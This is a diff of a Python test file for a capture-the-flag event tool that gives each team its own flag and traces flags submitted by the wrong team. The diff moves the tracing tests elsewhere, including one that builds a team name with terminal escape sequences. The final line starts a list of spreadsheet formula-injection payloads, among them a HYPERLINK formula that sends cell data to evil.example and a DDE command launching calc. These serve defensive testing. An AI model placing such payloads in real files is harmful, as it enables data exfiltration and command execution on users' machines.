@@ -1,14 +1,13 @@
-"""Who gets which signal, and tracing a signal back: the roster, the form,
-the key, the derivation as docs/handouts.md gives it, --whose and
---submissions.  Nothing here builds vexmor."""
+"""Who gets which signal: the roster, the form, the key, the derivation as
+docs/handouts.md gives it, and the refusals of every subcommand (tracing
+a signal back has its own tests, in tests/tracing).  Nothing here builds
+vexmor."""
 import csv
-import io
 import json
 import os
 import re
 import subprocess
 import sys
-import time
 
 import pytest
 
@@ -143,64 +142,6 @@ def test_every_team_has_key_constants_of_its_own_whose_key_bytes_all_differ(key)
         assert len(key_bytes) == LENGTH, team.folder
 
 
-@pytest.fixture
-def roster(tmp_path):
-    return write(tmp_path / "teams.txt", "\n".join(TRICKY) + "\n")
-
-
-def test_whose_names_each_team_and_no_team(roster, key):
-    teams = derive.teams_of(key.read_bytes(), b"ctf{*}", names=TRICKY)
-    for team in teams[:3]:
-        done = tool("whose", team.signal.decode(), "--teams", roster, "--key", key, "--form", "ctf{*}")
-        assert (done.returncode, done.stdout) == (0, f"{team.folder} {team.name}\n"), done.stderr
-    # The same signal under the default form, or a near miss, is no team's.
-    for signal in (teams[0].signal.decode().replace("ctf{", "vexmor{"), teams[0].signal.decode()[:-2] + "}"):
-        done = tool("whose", signal, "--teams", roster, "--key", key, "--form", "ctf{*}")
-        assert (done.returncode, done.stdout) == (1, "no team\n")
-    [slot] = derive.teams_of(key.read_bytes(), b"vexmor{*}", pool=7)[6:]
-    done = tool("whose", slot.signal.decode(), "--pool", "7", "--key", key)
-    assert (done.returncode, done.stdout) == (0, "0007\n")
-
-
-def test_submissions_lists_each_signal_of_another_team_naming_both(tmp_path, roster, key):
-    a, quoted, unicode_, long_, *_ = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=TRICKY)
-    rows = [("team", "signal"), (a.name, a.signal), (quoted.name, a.signal), (unicode_.name, unicode_.signal),
-            (a.name, b"vexmor{not_any_teams_at_all}"), (long_.name, quoted.signal), ("Not On The Roster", a.signal)]
-    text = "\r\n".join(f'"{n.replace(chr(34), 2 * chr(34))}",{s.decode() if isinstance(s, bytes) else s}'
-                       for n, s in rows)
-    csv_file = write(tmp_path / "submissions.csv", text + "\r\n")
-    done = tool("submissions", csv_file, "--teams", roster, "--key", key)
-    assert done.returncode == 1, done.stderr
-    assert done.stdout.splitlines() == [
-        f"row 3: {quoted.name!r} submitted the signal of 0001 {a.name!r}",
-        f"row 6: {long_.name!r} submitted the signal of 0002 {quoted.name!r}",
-        f"row 7: 'Not On The Roster' submitted the signal of 0001 {a.name!r}"]
-
-    pool = derive.teams_of(key.read_bytes(), b"vexmor{*}", pool=3)
-    write(csv_file, f"team,signal\n3,{pool[2].signal.decode()}\n0001,{pool[0].signal.decode()}\n")
-    assert tool("submissions", csv_file, "--pool", "3", "--key", key).returncode == 0
-    write(csv_file, f"team,signal\n2,{pool[2].signal.decode()}\n")
-    assert tool("submissions", csv_file, "--pool", "3", "--key", key).stdout == \
-        "row 2: '2' submitted the signal of 0003 ''\n"
-
-
-def test_a_thousand_teams_are_traced_in_about_a_second(tmp_path, key):
-    roster = write(tmp_path / "teams.txt", "".join(f"Team number {n}\n" for n in range(1000)))
-    last = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=[f"Team number {n}" for n in range(1000)])[-1]
-    started = time.monotonic()
-    done = tool("whose", last.signal.decode(), "--teams", roster, "--key", key)
-    took = time.monotonic() - started
-    assert done.stdout == "1000 Team number 999\n"
-    assert took < 2.5, f"{took:.2f} s"
-
-    submissions = write(tmp_path / "submissions.csv", "team,signal\n" + f"Team number 0,{last.signal.decode()}\n" * 1000)
-    started = time.monotonic()
-    done = tool("submissions", submissions, "--teams", roster, "--key", key)
-    took = time.monotonic() - started
-    assert len(done.stdout.splitlines()) == 1000 and done.returncode == 1
-    assert took < 2.5, f"{took:.2f} s"
-
-
 def test_other_options_reach_every_configure(tmp_path, key):
     need_tools("cmake", "ninja")
     done = tool("handouts", "--pool", "1", "--key", key, "--into", tmp_path, "--platforms", "linux-x86_64:default",
@@ -273,98 +214,6 @@ def test_names_that_differ_to_the_eye_stay_apart(tmp_path):
     assert derive.read_roster(write(tmp_path / "teams", "\n".join(names))) == names
     with pytest.raises(derive.Refused, match="line 2 holds no visible character"):
         derive.read_roster(write(tmp_path / "teams", "Owls\n\u200b\u200d\n"))
-
-
-def submissions_csv(path, header, rows):
-    text = io.StringIO()
-    writer = csv.writer(text, lineterminator="\r\n")
-    writer.writerows([header, *rows])
-    return write(path, text.getvalue())
-
-
-def test_submissions_match_names_as_people_read_them(tmp_path, key):
-    names = ["Café Crème", "TEAM ALPHA", "Owls", "Night Owls"]
-    roster = write(tmp_path / "teams.txt", "\n".join(names))
-    cafe, alpha, owls, night = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=names)
-    # Each team its own signal, named in another form, case or spacing, the
-    # signal with blanks around it: no one shared.
-    own = [("Cafe\u0301 Cre\u0300me", cafe.signal.decode()), ("team alpha", alpha.signal.decode() + " "),
-           ("Owls\u200b", "\t" + owls.signal.decode()), (" Night\u00a0Owls ", night.signal.decode())]
-    csv_file = submissions_csv(tmp_path / "submissions.csv", ["Team", " SIGNAL "], own)
-    done = tool("submissions", csv_file, "--teams", roster, "--key", key)
-    assert (done.returncode, done.stdout) == (0, ""), done.stderr
-    assert done.stderr == "0 of 4 submissions carry another team's signal\n"
-    # Another team's signal, with a trailing blank, is still found.
-    csv_file = submissions_csv(tmp_path / "submissions.csv", ["\ufeffteam", "signal"],
-                               [*own, ("owls", cafe.signal.decode() + " ")])
-    done = tool("submissions", csv_file, "--teams", roster, "--key", key)
-    assert (done.returncode, done.stdout) == (1, "row 6: 'owls' submitted the signal of 0001 'Café Crème'\n")
-    # So is a signal given to --whose with blanks around it.
-    done = tool("whose", f" {night.signal.decode()}\t", "--teams", roster, "--key", key)
-    assert (done.returncode, done.stdout) == (0, "0004 Night Owls\n")
-
-
-def test_submissions_read_ctfds_export_with_its_map_of_team_ids(tmp_path, key):
-    names = ["Alpha", "Beta", "Gamma"]
-    roster = write(tmp_path / "teams.txt", "\n".join(names))
-    alpha, beta, gamma = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=names)
-    # CTFd's exports: its submissions table, and its teams table.
-    header = ["id", "challenge_id", "user_id", "team_id", "ip", "provided", "type", "date"]
-    rows = [(1, 1, 10, 7, "10.0.0.1", alpha.signal.decode(), "correct", "2026-01-01 10:00:00"),
-            (2, 1, 11, 8, "10.0.0.2", alpha.signal.decode(), "incorrect", "2026-01-01 10:01:00"),
-            (3, 1, 12, 9, "10.0.0.3", gamma.signal.decode(), "correct", "2026-01-01 10:02:00")]
-    csv_file = submissions_csv(tmp_path / "submissions.csv", header, rows)
-    ids = submissions_csv(tmp_path / "teams.csv", ["id", "oauth_id", "name", "email"],
-                          [(7, "", "alpha", "a@example.org"), (8, "", "BETA", "b@example.org"),
-                           (9, "", "Gamma", "")])
-    done = tool("submissions", csv_file, "--team-ids", ids, "--teams", roster, "--key", key)
-    assert (done.returncode, done.stdout) == (1, "row 3: 'BETA' submitted the signal of 0001 'Alpha'\n"), done.stderr
-    done = tool("submissions", csv_file, "--teams", roster, "--key", key)
-    assert done.returncode == 2 and "give the map of ids to names with --team-ids FILE" in done.stderr
-
-
-@pytest.mark.parametrize("content, reason", [
-    ("team,signal\nAlpha," + "x" * 200_000 + "\n", "row 2: field larger than field limit"),
-    ("team,signal\nAlpha,\"unclosed\n", "unexpected end of data"),
-    (b"team,signal\nAlpha,\xff\n", "not valid UTF-8"),
-    ("name,flag\nAlpha,x\n", "the first row must be a header naming the columns team,signal or team_id,provided"),
-    ("", "the first row must be a header"),
-    ("team,signal\nAlpha,x,y\n", "row 2 has 3 fields, not 2 as the header"),
-    ("team_id,provided\n7,x\n", "give the map of ids to names"),
-], ids=["huge-field", "unclosed-quote", "not-utf-8", "no-header", "empty", "extra-field", "no-map"])
-def test_unreadable_submissions_are_refused_in_one_line_never_a_traceback(tmp_path, key, content, reason):
-    csv_file = write(tmp_path / "submissions.csv", content)
-    done = tool("submissions", csv_file, "--pool", "2", "--key", key)
-    assert done.returncode == 2, done.stderr
-    assert done.stderr.count("\n") == 1 and reason in done.stderr, done.stderr
-    assert "Traceback" not in done.stderr
-
-
-def test_an_internal_fault_is_status_2_in_one_line(tmp_path, key):
-    # A fault of the tool itself, here a module that cannot be read, is not
-    # a finding: status 2 and one line, never 1 and a traceback.
-    done = subprocess.run([sys.executable, "-B", "-c",
-                           "import sys; sys.path.insert(0, sys.argv[1])\n"
-                           "from vexmor_event import cli, tracing\n"
-                           "def broken(*args): raise MemoryError('out of memory')\n"
-                           "tracing.submissions = broken\n"
-                           "sys.exit(cli.main(sys.argv[2:]))",
-                           REPO / "tools", "submissions", "x", "--pool", "1", "--key", key],
-                          capture_output=True, text=True)
-    assert (done.returncode, done.stderr) == (2, "vexmor-event submissions: internal error: MemoryError: out of memory\n")
-
-
-def test_names_print_with_their_control_characters_escaped(tmp_path, key):
-    hostile = "Evil\x1b]0;owned\x07\x1b[2J\u202eteam\x9b"
-    roster = write(tmp_path / "teams.txt", f"{hostile}\nPlain\n")
-    evil, plain = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=[hostile, "Plain"])
-    done = tool("whose", evil.signal.decode(), "--teams", roster, "--key", key)
-    assert done.stdout == "0001 Evil\\x1b]0;owned\\x07\\x1b[2J\\u202eteam\\x9b\n"
-    csv_file = submissions_csv(tmp_path / "s.csv", ["team", "signal"], [("Plain\x1b[2J", evil.signal.decode())])
-    done = tool("submissions", csv_file, "--teams", roster, "--key", key)
-    assert done.returncode == 1
-    for said in (done.stdout, done.stderr):
-        assert not any(ord(c) < 0x20 and c != "\n" or 0x7f <= ord(c) < 0xa0 or c == "\u202e" for c in said), said
 
 
 HOSTILE_CELLS = ['=HYPERLINK("http://evil.example/?"&C2,"click")', "+cmd|' /C calc'!A0", "-2+3", "@SUM(1+1)",
